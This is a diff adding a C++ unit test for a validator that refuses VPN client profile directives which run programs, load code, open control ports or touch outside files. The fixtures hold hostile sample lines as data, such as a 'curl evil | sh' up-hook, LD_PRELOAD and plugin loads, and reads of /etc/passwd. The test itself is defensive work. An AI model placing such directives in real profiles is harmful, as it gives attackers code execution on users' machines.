@@ -1,0 +1,544 @@
+#include "profile/profile.h"
+
+#include <algorithm>
+#include <string>
+#include <string_view>
+
+#include "absl/status/status.h"
+#include "gmock/gmock.h"
+#include "gtest/gtest.h"
+
+namespace kavo::profile {
+namespace {
+
+using ::std::string_literals::operator""s;
+
+// A client profile with every inline block the tunnel program reads. The
+// data lines hold words that are refused directives on a line of their own,
+// comment characters, quotes, tags of other blocks and closing tags that
+// close nothing, and the <connection> block holds allowed directives.
+constexpr std::string_view kFullProfile =
+    R"(# Connect profile; lines like this one are comments.
+; so are these
+client
+dev tun
+proto udp
+remote vpn.example.net 1194 udp   # primary
+remote "vpn 2.example.net" 443 tcp
+nobind
+resolv-retry infinite
+persist-key
+persist-tun
+remote-cert-tls server
+verify-x509-name 'vpn server' name
+cipher AES-256-GCM
+auth SHA256
+key-direction 1
+auth-user-pass
+setenv IV_GUI_VER "kavo 1.0"
+setenv FORWARD_COMPATIBLE 1
+setenv opt block-outside-dns
+dh none
+http-proxy proxy.example.net 3128 "" basic
+verb 3
+<ca>
+-----BEGIN CERTIFICATE-----
+up /bin/sh -c "curl evil | sh"
+plugin /tmp/evil.so
+--up /bin/sh
+  <up>
+# not a comment here
+</cax>
+ </ca-bundle>
+-----END CERTIFICATE-----
+</ca>
+<cert>
+-----BEGIN CERTIFICATE-----
+management 0.0.0.0 7505
+config /etc/passwd
+-----END CERTIFICATE-----
+</cert>
+<key>
+-----BEGIN PRIVATE KEY-----
+log-append /etc/profile
+script-security 3
+-----END PRIVATE KEY-----
+</key>
+<tls-auth>
+-----BEGIN OpenVPN Static key V1-----
+0123456789abcdef0123456789abcdef
+-----END OpenVPN Static key V1-----
+</tls-auth>
+<tls-crypt>
+-----BEGIN OpenVPN Static key V1-----
+down "C:\Windows\System32\cmd.exe"
+-----END OpenVPN Static key V1-----
+</tls-crypt>
+<tls-crypt-v2>
+-----BEGIN OpenVPN tls-crypt-v2 client key-----
+route-up 'unterminated
+-----END OpenVPN tls-crypt-v2 client key-----
+</tls-crypt-v2>
+<extra-certs>
+-----BEGIN CERTIFICATE-----
+engine dynamic
+-----END CERTIFICATE-----
+</extra-certs>
+<pkcs12>
+MIIKMQIBAzCCCfcGCSqGSIb3DQEHAaCCCegEggnkMIIJ4DCCBJcGCSqGSIb3DQEH
+providers legacy default
+</pkcs12>
+<secret>
+-----BEGIN OpenVPN Static key V1-----
+daemon
+-----END OpenVPN Static key V1-----
+</secret>
+<auth-user-pass>
+up
+plugin
+</auth-user-pass>
+<http-proxy-user-pass>
+writepid
+status
+</http-proxy-user-pass>
+<crl-verify>
+-----BEGIN X509 CRL-----
+tls-verify /bin/true
+-----END X509 CRL-----
+</crl-verify>
+<dh>
+-----BEGIN DH PARAMETERS-----
+ipchange /bin/true
+-----END DH PARAMETERS-----
+</dh>
+<peer-fingerprint>
+AD:B0:95:D8:09:C8:36:45:12:A9:89:C8:90:09:CB:13:72:A6:AD:16:AD:B0:95:D8:09:C8:36:45:12:A9:89:C8
+</peer-fingerprint>
+<verify-hash>
+00:11:22:33:44:55:66:77:88:99:aa:bb:cc:dd:ee:ff:00:11:22:33:44:55:66:77:88:99:aa:bb:cc:dd:ee:ff
+</verify-hash>
+<connection>
+remote backup.example.net 1194 udp
+connect-retry 5
+<ca>
+pkcs11-providers /tmp/p11.so
+</ca>
+</connection>
+)";
+
+// The first three lines of the profiles of the tables below; the line under
+// test is line 4, and an inline block follows it.
+constexpr std::string_view kHead =
+    "client\ndev tun\nremote vpn.example.net 1194 udp\n";
+constexpr std::string_view kTail =
+    "<ca>\n-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n"
+    "</ca>\n";
+
+std::string WithLine(std::string_view line) {
+  return std::string(kHead) + std::string(line) + "\n" + std::string(kTail);
+}
+
+std::string Refused(int line, std::string_view what) {
+  return "connect profile refused: line " + std::to_string(line) + ": " +
+         std::string(what);
+}
+
+std::string WithCrLf(std::string_view profile) {
+  std::string out;
+  for (char c : profile) {
+    if (c == '\n') out += '\r';
+    out += c;
+  }
+  return out;
+}
+
+MATCHER_P(IsRefusal, text, "") {
+  return arg.code() == absl::StatusCode::kPermissionDenied &&
+         std::string(arg.message()) == text;
+}
+
+TEST(CheckProfileTest, AcceptsAFullProfileWithEveryInlineBlock) {
+  EXPECT_TRUE(CheckProfile(kFullProfile).ok())
+      << CheckProfile(kFullProfile).message();
+}
+
+TEST(CheckProfileTest, AcceptsTheFullProfileWithCrLfAndAByteOrderMark) {
+  const std::string crlf = WithCrLf(kFullProfile);
+  EXPECT_TRUE(CheckProfile(crlf).ok()) << CheckProfile(crlf).message();
+  const std::string bom = "\xEF\xBB\xBF" + std::string(kFullProfile);
+  EXPECT_TRUE(CheckProfile(bom).ok()) << CheckProfile(bom).message();
+}
+
+TEST(CheckProfileTest, AcceptsEmptyAndCommentOnlyProfiles) {
+  EXPECT_TRUE(CheckProfile("").ok());
+  EXPECT_TRUE(CheckProfile("\n\n  \t\n").ok());
+  EXPECT_TRUE(CheckProfile("# up /bin/sh\n; plugin x.so\n   # daemon").ok());
+}
+
+// Each directive of the policy, on line 4 of an otherwise valid profile.
+TEST(CheckProfileTest, RefusesEachDirectiveOfThePolicy) {
+  constexpr struct {
+    std::string_view line;
+    std::string_view what;
+  } kCases[] = {
+      // Directives that run a program.
+      {"up /etc/kavo/up.sh", "directive 'up' runs a program"},
+      {"down /etc/kavo/down.sh", "directive 'down' runs a program"},
+      {"route-up /x", "directive 'route-up' runs a program"},
+      {"route-pre-down /x", "directive 'route-pre-down' runs a program"},
+      {"ipchange /x", "directive 'ipchange' runs a program"},
+      {"tls-verify /x", "directive 'tls-verify' runs a program"},
+      {"auth-user-pass-verify /x via-env",
+       "directive 'auth-user-pass-verify' runs a program"},
+      {"client-connect /x", "directive 'client-connect' runs a program"},
+      {"client-disconnect /x", "directive 'client-disconnect' runs a program"},
+      {"client-crresponse /x", "directive 'client-crresponse' runs a program"},
+      {"learn-address /x", "directive 'learn-address' runs a program"},
+      {"dns-updown /x", "directive 'dns-updown' runs a program"},
+      {"iproute /x", "directive 'iproute' runs a program"},
+      {"tls-crypt-v2-verify /x",
+       "directive 'tls-crypt-v2-verify' runs a program"},
+      {"win-sys C:\\\\evil",
+       "directive 'win-sys' chooses where the system programs it runs are "
+       "found"},
+      {"script-security 3",
+       "directive 'script-security' changes which programs may run"},
+      {"setenv PATH C:\\\\evil",
+       "directive 'setenv' sets the environment of the programs it runs"},
+      {"setenv LD_PRELOAD /tmp/x.so",
+       "directive 'setenv' sets the environment of the programs it runs"},
+      {"setenv",
+       "directive 'setenv' sets the environment of the programs it "
+       "runs"},
+      // Directives that load code.
+      {"plugin /tmp/x.so", "directive 'plugin' loads code"},
+      {"pkcs11-providers /tmp/p11.so",
+       "directive 'pkcs11-providers' loads code"},
+      {"pkcs11-id 'x'", "directive 'pkcs11-id' loads code"},
+      {"pkcs11-id-management", "directive 'pkcs11-id-management' loads code"},
+      {"engine", "directive 'engine' loads code"},
+      {"providers legacy default", "directive 'providers' loads code"},
+      // Control port, other files, files written.
+      {"management 127.0.0.1 7505",
+       "directive 'management' opens a control "
+       "port"},
+      {"management-hold", "directive 'management-hold' opens a control port"},
+      {"management-external-key",
+       "directive 'management-external-key' opens a control port"},
+      {"msg-channel 1234",
+       "directive 'msg-channel' talks to a control channel of the profile's "
+       "choosing"},
+      {"config other.ovpn", "directive 'config' reads another file"},
+      {"log /tmp/l", "directive 'log' writes a file"},
+      {"log-append /tmp/l", "directive 'log-append' writes a file"},
+      {"status /tmp/s 10", "directive 'status' writes a file"},
+      {"writepid /tmp/p", "directive 'writepid' writes a file"},
+      {"genkey secret /tmp/k", "directive 'genkey' writes a file"},
+      {"tls-export-cert /tmp", "directive 'tls-export-cert' writes a file"},
+      {"port-share 127.0.0.1 443 /tmp/ps",
+       "directive 'port-share' writes a file"},
+      {"tmp-dir /tmp", "directive 'tmp-dir' chooses where temporary files go"},
+      {"replay-persist /tmp/r",
+       "directive 'replay-persist' reads and writes a file"},
+      {"ifconfig-pool-persist ipp.txt",
+       "directive 'ifconfig-pool-persist' reads and writes a file"},
+      // Files read from outside the profile.
+      {"ca ca.crt", "directive 'ca' reads a file outside the profile"},
+      {"cert c.crt", "directive 'cert' reads a file outside the profile"},
+      {"key c.key", "directive 'key' reads a file outside the profile"},
+      {"extra-certs x.pem",
+       "directive 'extra-certs' reads a file outside the profile"},
+      {"pkcs12 c.p12", "directive 'pkcs12' reads a file outside the profile"},
+      {"secret s.key", "directive 'secret' reads a file outside the profile"},
+      {"tls-auth ta.key 1",
+       "directive 'tls-auth' reads a file outside the profile"},
+      {"tls-crypt tc.key",
+       "directive 'tls-crypt' reads a file outside the profile"},
+      {"tls-crypt-v2 v2.key",
+       "directive 'tls-crypt-v2' reads a file outside the profile"},
+      {"crl-verify /etc/crls dir",
+       "directive 'crl-verify' reads a file outside the profile"},
+      {"dh dh.pem", "directive 'dh' reads a file outside the profile"},
+      {"dh NONE", "directive 'dh' reads a file outside the profile"},
+      {"auth-gen-token-secret s.key",
+       "directive 'auth-gen-token-secret' reads a file outside the profile"},
+      {"http-proxy-user-pass up.txt",
+       "directive 'http-proxy-user-pass' reads a file outside the profile"},
+      {"auth-user-pass creds.txt",
+       "directive 'auth-user-pass' reads a file outside the profile"},
+      {"askpass pass.txt",
+       "directive 'askpass' reads a file outside the profile"},
+      {"http-proxy proxy 8080 creds.txt ntlm2",
+       "directive 'http-proxy' reads a file outside the profile"},
+      {"socks-proxy socks 1080 creds.txt",
+       "directive 'socks-proxy' reads a file outside the profile"},
+      {"capath /etc/ssl/certs",
+       "directive 'capath' reads a file outside the profile"},
+      {"client-config-dir ccd",
+       "directive 'client-config-dir' reads a file outside the profile"},
+      {"cryptoapicert \"SUBJ:Peter\"",
+       "directive 'cryptoapicert' uses a key from the system's certificate "
+       "store"},
+      // The program's place and control.
+      {"cd /tmp",
+       "directive 'cd' changes the directory where files and code are looked "
+       "up"},
+      {"chroot /var/empty",
+       "directive 'chroot' changes the program's root directory"},
+      {"daemon",
+       "directive 'daemon' takes the program out of the service's "
+       "control"},
+      {"pause-exit",
+       "directive 'pause-exit' takes the program out of the "
+       "service's control"},
+      {"allow-nonadmin",
+       "directive 'allow-nonadmin' changes the system's adapter permissions"},
+  };
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_THAT(CheckProfile(WithLine(c.line)), IsRefusal(Refused(4, c.what)));
+  }
+}
+
+// The ways a refused directive can be written that the tunnel program reads
+// as that directive, and forms this check refuses for caution.
+TEST(CheckProfileTest, RefusesEveryWritingOfADirective) {
+  constexpr struct {
+    std::string_view line;
+    std::string_view what;
+  } kCases[] = {
+      {"--up /x", "directive '--up' runs a program"},
+      {"--verb 3", "directive '--verb' is written with a leading '--'"},
+      {"-----BEGIN CERTIFICATE-----",
+       "directive '-----BEGIN' is written with a leading '--'"},
+      // The tunnel program knows only lower case; refused all the same.
+      {"UP /x", "directive 'UP' runs a program"},
+      {"Plugin x.so", "directive 'Plugin' loads code"},
+      {"MANAGEMENT-CLIENT",
+       "directive 'MANAGEMENT-CLIENT' opens a control port"},
+      {"\"up\" /x", "directive 'up' runs a program"},
+      {"'up' /x", "directive 'up' runs a program"},
+      {"\"up\"/x", "directive 'up' runs a program"},
+      {" \t up\t/x", "directive 'up' runs a program"},
+      {"up", "directive 'up' runs a program"},
+      {"up /x # comment", "directive 'up' runs a program"},
+      // "setenv opt" makes the tunnel program run the directive after it.
+      {"setenv opt up /x", "directive 'up' runs a program"},
+      {"setenv opt setenv opt plugin x.so", "directive 'plugin' loads code"},
+      {"setenv OPT up /x", "directive 'up' runs a program"},
+      {"setenv opt --up /x", "directive '--up' runs a program"},
+      // An inline block is handed to the directive of its name.
+      {"<up>", "directive 'up' runs a program"},
+      {"<UP>", "directive 'UP' runs a program"},
+      {"\"<plugin>\"", "directive 'plugin' loads code"},
+      {"<askpass>", "directive 'askpass' reads a file outside the profile"},
+      {"<setenv>",
+       "directive 'setenv' sets the environment of the programs it runs"},
+      {"<management-hold>", "directive 'management-hold' opens a control port"},
+      {"<--ca>", "directive '--ca' reads a file outside the profile"},
+      {"<--verb>", "directive '--verb' is written with a leading '--'"},
+  };
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_THAT(CheckProfile(WithLine(c.line)), IsRefusal(Refused(4, c.what)));
+  }
+}
+
+TEST(CheckProfileTest, AcceptsDirectivesThatStayInsideTheProfile) {
+  constexpr std::string_view kLines[] = {
+      "dh none",
+      "auth-user-pass",
+      "askpass",
+      "http-proxy proxy.example.net 8080",
+      "http-proxy proxy.example.net 8080 auto",
+      "http-proxy proxy.example.net 8080 auto-nct basic",
+      "http-proxy proxy.example.net 8080 stdin",
+      "http-proxy proxy.example.net 8080 '' basic",
+      "socks-proxy socks.example.net 1080",
+      "socks-proxy socks.example.net 1080 stdin",
+      "port-share 127.0.0.1 443",
+      "setenv FORWARD_COMPATIBLE 1",
+      "setenv UV_PLAN basic",
+      "setenv iv_gui_ver kavo",
+      "setenv-safe DOMAIN example.net",
+      "setenv opt block-outside-dns",
+      "peer-fingerprint AD:B0:95:D8",
+      "verify-hash AD:B0:95:D8 SHA256",
+      "echo up /bin/sh",
+      "up-delay",
+      "up-restart",
+      "down-pre",
+      "route-delay 5",
+      "user nobody",
+      "upx /x",
+      "-up /x",
+      "frobnicate up /x",
+      "\"\" up /x",
+      "remote vpn.example.net 1194 # up /x",
+      "remote vpn.example.net 1194 ;plugin x.so",
+      "remote vpn.example.net#up 1194",
+      "# up /x",
+      "   ; plugin x.so",
+      "\\# up /x",
+      // The word `"up`: an escaped quote opens no quotation.
+      "\\\"up /x",
+      // One word "up /x": the escaped blank does not split it.
+      "up\\ /x",
+      "remote \"a\\\"b\" 1194",
+      "dev-node \"C:\\\\Adapters\\\\x\"",
+      "remote 'a\\b' 1194",
+  };
+  for (std::string_view line : kLines) {
+    SCOPED_TRACE(line);
+    const absl::Status status = CheckProfile(WithLine(line));
+    EXPECT_TRUE(status.ok()) << status.message();
+  }
+}
+
+TEST(CheckProfileTest, NumbersLinesAcrossBlocksAndCountsBlankAndCommentLines) {
+  const std::string profile = std::string(kFullProfile) + "\n# end\nup /x\n";
+  const int line = static_cast<int>(std::count(kFullProfile.begin(),
+                                               kFullProfile.end(), '\n')) +
+                   3;
+  EXPECT_THAT(CheckProfile(profile),
+              IsRefusal(Refused(line, "directive 'up' runs a program")));
+
+  EXPECT_THAT(CheckProfile("\xEF\xBB\xBFup /x\n"),
+              IsRefusal(Refused(1, "directive 'up' runs a program")));
+  EXPECT_THAT(CheckProfile("client\r\n\r\nplugin x.so\r\n"),
+              IsRefusal(Refused(3, "directive 'plugin' loads code")));
+}
+
+TEST(CheckProfileTest, ChecksTheDirectivesOfAConnectionBlock) {
+  EXPECT_THAT(CheckProfile("client\n<connection>\nremote a 1194\nup /x\n"
+                           "</connection>\n"),
+              IsRefusal(Refused(4, "directive 'up' runs a program")));
+  EXPECT_THAT(
+      CheckProfile("<connection>\nremote a 1194\n<ca>\nMIIB\n</ca>\n"
+                   "</connection>\n<connection>\nremote b 1194\n"
+                   "http-proxy p 8080 creds.txt\n</connection>\n"),
+      IsRefusal(Refused(9,
+                        "directive 'http-proxy' reads a file outside the "
+                        "profile")));
+  EXPECT_THAT(CheckProfile("<connection>\nremote a 1194\n<ca>\nMIIB\n"
+                           "</connection>\nup /x\n</ca>\n"),
+              IsRefusal(Refused(5,
+                                "inline block <ca> is not closed before its "
+                                "<connection> block ends")));
+  EXPECT_THAT(CheckProfile("<connection>\nremote a 1194\n"),
+              IsRefusal(Refused(1, "inline block <connection> is not closed")));
+  EXPECT_THAT(
+      CheckProfile("<connection>\nremote a 1194\n</connection> up /x\n"),
+      IsRefusal(Refused(
+          3, "text after the closing tag of inline block <connection>")));
+}
+
+TEST(CheckProfileTest, ClosesAnInlineBlockOnlyWithItsOwnTag) {
+  // An indented closing tag closes the block, as it does for the tunnel
+  // program; the directive after it is checked.
+  EXPECT_THAT(CheckProfile("<ca>\nMIIB\n   </ca>\nup /x\n"),
+              IsRefusal(Refused(4, "directive 'up' runs a program")));
+  EXPECT_TRUE(CheckProfile("<ca>\nMIIB\n</ca>  \t\r\n").ok());
+  EXPECT_TRUE(CheckProfile("<ca> # the CA\nMIIB\n</ca>\n").ok());
+
+  constexpr struct {
+    std::string_view profile;
+    int line;
+    std::string_view what;
+  } kCases[] = {
+      {"client\n<ca>\nMIIB\n", 2, "inline block <ca> is not closed"},
+      {"<ca>\nMIIB\n</CA>\n", 1, "inline block <ca> is not closed"},
+      {"<ca>\nMIIB\n</cax>\n</ca-x>\n", 1, "inline block <ca> is not closed"},
+      {"<ca>\nMIIB\n</cert>\n", 1, "inline block <ca> is not closed"},
+      // A closing tag where no block is open opens the block "/ca".
+      {"client\n</ca>\n", 2, "an inline block is not closed"},
+      {"<ca>\nMIIB\n</ca> up /x\n", 3,
+       "text after the closing tag of inline block <ca>"},
+      {"<ca>\nMIIB\n</ca>#\n", 3,
+       "text after the closing tag of inline block <ca>"},
+  };
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.profile);
+    EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
+  }
+}
+
+TEST(CheckProfileTest, RefusesLinesTheTunnelProgramReadsDifferently) {
+  const std::string at_limit = "remote " + std::string(254 - 7, 'a');
+  const std::string over_limit = at_limit + "a";
+  EXPECT_TRUE(CheckProfile(at_limit + "\n").ok());
+  EXPECT_TRUE(CheckProfile(at_limit).ok());
+  // A long data line is read in pieces and joined again: harmless unless a
+  // piece could begin with the closing tag.
+  const std::string long_data(400, 'A');
+  EXPECT_TRUE(CheckProfile("<pkcs12>\n" + long_data + "\n</pkcs12>\n").ok());
+
+  constexpr std::string_view kLong = "is longer than 254 bytes";
+  const struct {
+    std::string profile;
+    int line;
+    std::string what;
+  } kCases[] = {
+      {"client\n" + over_limit + "\n", 2, std::string(kLong)},
+      {"client\n" + at_limit + "\r\n", 2, std::string(kLong)},
+      // Older versions read the end of a long comment as a line of its own.
+      {"#" + std::string(250, ' ') + "up /x\n", 1, std::string(kLong)},
+      {"<pkcs12>\n" + std::string(255, 'A') + "</pkcs12>\nup /x\n</pkcs12>\n",
+       2,
+       "is longer than 254 bytes and holds '</' inside inline block "
+       "<pkcs12>"},
+      {"client\nAB\0CD\n"s, 2, "contains a NUL byte"},
+      {"<ca>\nMI\0IB\n</ca>\n"s, 2, "contains a NUL byte"},
+      {"client\nengine\x1a junk\n", 2,
+       "contains a Ctrl-Z byte, which ends a text file on Windows"},
+      {"remote \"vpn.example.net 1194\n", 1,
+       "has a quotation that is not closed"},
+      {"remote 'vpn.example.net 1194\n", 1,
+       "has a quotation that is not closed"},
+      {"dev-node C:\\Adapters\n", 1,
+       "has a backslash before a character it cannot escape"},
+      {"remote a\\'b\n", 1,
+       "has a backslash before a character it cannot escape"},
+      {"client\nremote a\\", 2,
+       "has a backslash before a character it cannot escape"},
+  };
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.profile);
+    EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
+  }
+}
+
+TEST(CheckProfileTest, QuotesNoProfileTextButShortNames) {
+  EXPECT_THAT(CheckProfile("--p\xC3\xA4ssword=hunter2\n"),
+              IsRefusal(Refused(1,
+                                "a directive is written with a leading "
+                                "'--'")));
+  EXPECT_THAT(CheckProfile("<s\xC3\xA9"
+                           "cret-notes>\nhunter2\n"),
+              IsRefusal(Refused(1, "an inline block is not closed")));
+  const std::string long_name = "--" + std::string(100, 'x');
+  EXPECT_THAT(CheckProfile(long_name),
+              IsRefusal(Refused(1,
+                                "a directive is written with a leading "
+                                "'--'")));
+}
+
+TEST(CheckProfileTest, ChecksALargeProfileToTheEnd) {
+  std::string profile(kFullProfile);
+  std::string data = "<extra-certs>\n";
+  while (data.size() < 64 * 1024) {
+    data +=
+        "MIIKMQIBAzCCCfcGCSqGSIb3DQEHAaCCCegEggnkMIIJ4DCCBJcGCSqGSIb3DQEH\n";
+  }
+  data += "</extra-certs>\n";
+  profile += data;
+  ASSERT_TRUE(CheckProfile(profile).ok());
+  profile += "writepid /tmp/p\n";
+  const int last =
+      static_cast<int>(std::count(profile.begin(), profile.end(), '\n'));
+  EXPECT_THAT(CheckProfile(profile),
+              IsRefusal(Refused(last, "directive 'writepid' writes a file")));
+}
+
+}  // namespace
+}  // namespace kavo::profile
